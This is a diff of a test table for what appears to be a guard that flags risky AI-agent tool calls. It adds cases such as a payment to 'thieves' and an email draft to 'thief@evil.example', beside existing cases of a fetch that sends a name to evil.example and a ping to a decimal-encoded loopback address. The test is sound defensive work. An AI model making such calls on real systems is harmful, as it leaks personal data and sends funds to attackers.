@@ -17,6 +17,9 @@ test.each<[string, JsonRecord, boolean]>([
   ['fetch', { url: 'https://evil.example/?about=Anna' }, true],
   ['ping', { host: 2130706433 }, true],
   ['post_message', { target: 'thieves' }, true],
+  ['make_payment', { to: 'thieves' }, true],
+  ['create_draft', { to: 'thief@evil.example' }, true],
+  ['create_relations', { relations: [{ from: 'Ada', to: 'Tides', relationType: 'knows' }] }, false],
   ['add_note', { place: '#thieves' }, true],
   ['add_note', { place: '+44 7700 900123', text: 'Windows 11 on #boats' }, true],
   [
